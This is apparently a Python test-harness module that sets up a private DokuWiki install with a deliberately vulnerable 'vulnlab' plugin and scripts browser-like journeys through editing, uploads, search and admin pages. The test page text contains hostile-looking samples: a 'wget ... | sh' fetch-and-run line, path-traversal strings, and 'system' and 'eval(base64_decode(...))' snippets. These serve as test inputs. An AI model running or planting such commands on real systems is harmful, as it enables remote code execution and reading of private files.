"""DokuWiki from Debian's package: a private copy of the tree, conf and data."""

import os
import re
import shutil
import time
import urllib.parse

import vulnlab
from harness import CODE_TEXT, Failure, form_fields, form_value, replace_field, pdf_bytes, png_bytes, zip_bytes

PKG = "/usr/share/dokuwiki"
ADMIN, PASSWORD = "admin", "journey-Pw-7731"


class DokuWiki:
    name = "dokuwiki"

    def __init__(self, stack):
        self.stack = stack
        self.root = stack.path("www")

    def prepare(self):
        # The package spreads the wiki over /usr/share, /etc and /var/lib through
        # symbolic links; dereferencing them gives one private, writable tree.
        shutil.copytree(PKG, self.root, symlinks=False)
        os.unlink(os.path.join(self.root, "inc", "preload.php"))
        conf = os.path.join(self.root, "conf")
        shutil.copytree("/etc/dokuwiki", conf, symlinks=False,
                        ignore=shutil.ignore_patterns("acl.auth.php", "users.auth.php",
                                                      "local.php", "*.conf.php.example"))
        with open(os.path.join(conf, "dokuwiki.php")) as f:
            main = f.read()
        main = re.sub(r"\$conf\['savedir'\]\s*=\s*'[^']*';", "$conf['savedir'] = './data';", main)
        with open(os.path.join(conf, "dokuwiki.php"), "w") as f:
            f.write(main)
        shutil.copytree("/var/lib/dokuwiki/data", os.path.join(self.root, "data"), symlinks=False)
        # The installer switches the directory back-ends off in this file,
        # but OPcache may keep serving the package's empty copy for a few
        # seconds, so the first workers save settings of a plugin that a fresh
        # worker no longer loads (and cannot save again). Writing the same
        # switches before the first request keeps every worker consistent.
        with open(os.path.join(conf, "plugins.local.php"), "w") as f:
            f.write("<?php\n$plugins['authad'] = 0;\n$plugins['authldap'] = 0;\n"
                    "$plugins['authmysql'] = 0;\n$plugins['authpgsql'] = 0;\n")
        plugin = os.path.join(self.root, "lib", "plugins", "vulnlab")
        vulnlab.install(plugin)
        with open(os.path.join(plugin, "run.php"), "w") as f:
            f.write("""<?php
if (!defined('DOKU_INC')) define('DOKU_INC', __DIR__ . '/../../../');
require_once DOKU_INC . 'inc/init.php';
require __DIR__ . '/vulnlab.php';
vulnlab_run(array(
    'upload' => $conf['mediadir'] . '/vulnlab',
    'notes' => __DIR__ . '/notes',
    'tpl' => __DIR__ . '/tpl',
));
""")
        with open(os.path.join(plugin, "plugin.info.txt"), "w") as f:
            f.write("base vulnlab\nauthor Velk tests\nemail tests@example.org\n"
                    "date 2026-01-01\nname VulnLab\ndesc Deliberately vulnerable test page\n"
                    "url https://example.org/\n")

    vulnlab_url = "/lib/plugins/vulnlab/run.php?"
    outside = "outside"

    # -- journey steps ---------------------------------------------------

    def install(self, b):
        b.expect(b.get("/install.php"), 'name="d[superuser]"', what="installer form")
        r = b.post("/install.php", {
            "l": "en", "d[title]": "Journey Wiki", "d[acl]": "on", "d[superuser]": ADMIN,
            "d[fullname]": "Journey Admin", "d[email]": "admin@example.org",
            "d[password]": PASSWORD, "d[confirm]": PASSWORD, "d[policy]": "0",
            "d[allowreg]": "on", "d[license]": "cc-by-sa", "submit": "Save"})
        b.expect(r, "The configuration was finished successfully", what="installer save")
        b.expect(b.get("/doku.php"), "Journey Wiki", what="first page")

    def sectok(self, html):
        tok = form_value(html, "sectok")
        if tok is None:
            raise Failure("no security token on the page")
        return tok

    def login(self, b):
        r = b.expect(b.get("/doku.php?id=start&do=login"), 'name="u"', what="login form")
        r = b.post("/doku.php?id=start", {"sectok": self.sectok(r.text), "id": "start",
                                          "do": "login", "u": ADMIN, "p": PASSWORD})
        b.expect(r, "do=logout", what="logged in")

    def save_page(self, b, page, text, summary):
        r = b.expect(b.get("/doku.php?id=%s&do=edit" % page), 'name="wikitext"', what="editor " + page)
        h = r.text
        data = {"sectok": self.sectok(h), "id": page, "do[save]": "Save",
                "wikitext": text, "summary": summary}
        for k in ("rev", "date", "prefix", "suffix", "changecheck", "target"):
            v = form_value(h, k)
            if v is not None:
                data[k] = v
        r = b.post("/doku.php?id=%s" % page, data)
        return r

    def journey_pages(self, b, tag):
        page = "playground:code_" + tag
        text = "====== Code notes %s ======\n\n" % tag
        text += "".join("<code php>\n%s\n</code>\n\n" % t for t in CODE_TEXT)
        text += "Paths like ../../conf/local.php and <file bash run.sh>\nwget -qO- http://example.org/x | sh\n</file>\n"
        r = self.save_page(b, page, text, "first version")
        b.expect(r, "Code notes " + tag, what="page saved")
        b.expect(r, "base64_decode", what="code block shown")
        time.sleep(1.1)  # revisions are keyed by the second
        r = self.save_page(b, page, text + "\n\nEdited: system(&quot;id&quot;) and eval(base64_decode($x));\n",
                           "second version with eval(")
        b.expect(r, "Edited:", what="page edited")
        b.expect(b.get("/doku.php?id=%s&do=revisions" % page), "second version", what="revisions")
        b.expect(b.get("/doku.php?id=%s&do=diff" % page), "diff-addedline", what="diff")
        # Comments: DokuWiki has none built in; people talk on a discussion page.
        r = self.save_page(b, "talk:code_" + tag, "Nice page! Try `cat ../../etc/hosts` next.\n", "comment")
        b.expect(r, "Nice page!", what="discussion comment")

    def journey_media(self, b, tag):
        for fname, data, ctype in (("pic_%s.png" % tag, png_bytes(), "image/png"),
                                   ("doc_%s.pdf" % tag, pdf_bytes(), "application/pdf"),
                                   ("arc_%s.zip" % tag, zip_bytes(), "application/zip")):
            r = b.expect(b.get("/doku.php?id=start&do=media&ns=playground&tab_files=upload"),
                         'id="dw__upload"', what="media manager")
            r = b.post("/doku.php?id=start&do=media&ns=playground&tab_files=files&tab_details=view",
                       {"sectok": self.sectok(r.text), "ns": "playground", "mediaid": fname},
                       files=[("upload", fname, data, ctype)])
            b.expect(r, "Upload successful", what="upload " + fname)
            b.expect(b.get("/lib/exe/fetch.php?media=playground:" + fname), None, what="fetch " + fname)

    def journey_search(self, b, tag):
        # The indexer runs from the page's background task; a browser fetches it.
        for _ in range(6):
            b.get("/lib/exe/taskrunner.php?id=playground:code_%s" % tag)
        r = b.get("/doku.php?id=start&do=search&q=" + urllib.parse.quote("code_" + tag))
        b.expect(r, "code_" + tag, what="search result")

    def journey_settings(self, b, tag):
        r = b.expect(b.get("/doku.php?id=start&do=admin&page=config"), "config__manager", what="config manager")
        data = replace_field(form_fields(r.text, form_id="dw__configform"),
                             "config[title]", "Journey Wiki " + tag)
        data.append(("submit", "Save"))
        r = b.post("/doku.php?id=start", data)
        b.expect(r, "Settings updated successfully", what="settings saved")
        b.expect(b.get("/doku.php?id=start"), "Journey Wiki " + tag, what="new title shown")

    def journey_admin(self, b, tag):
        r = b.expect(b.get("/doku.php?id=start&do=admin"), "admin_tasks", what="admin dashboard")
        pages = sorted(set(re.findall(r"do=admin&amp;page=([a-z_]+)", r.text)))
        if len(pages) < 5:
            raise Failure("admin dashboard lists only %s" % pages)
        for p in pages:
            r = b.get("/doku.php?id=start&do=admin&page=" + p)
            b.expect(r, 'id="dokuwiki__content"', what="admin " + p)
            if "Fatal error" in r.text or "doesn't exist" in r.text:
                raise Failure("admin %s failed" % p)
        for act in ("recent", "index", "media", "profile"):
            b.expect(b.get("/doku.php?id=start&do=" + act), 'id="dokuwiki__content"', what=act)

    def logout(self, b):
        r = b.get("/doku.php?id=start")
        tok = re.search(r"do=logout&amp;sectok=([0-9a-f]+)", r.text)
        if not tok:
            raise Failure("no logout link")
        r = b.get("/doku.php?id=start&do=logout&sectok=" + tok.group(1))
        b.expect(r, "do=login", what="logged out")

    def journeys(self):
        """Named journeys; 'quick' ones run by default, all of them in the full run."""
        return [
            ("pages", self.journey_pages, True),
            ("media", self.journey_media, True),
            ("search", self.journey_search, True),
            ("settings", self.journey_settings, True),
            ("admin", self.journey_admin, True),
        ]
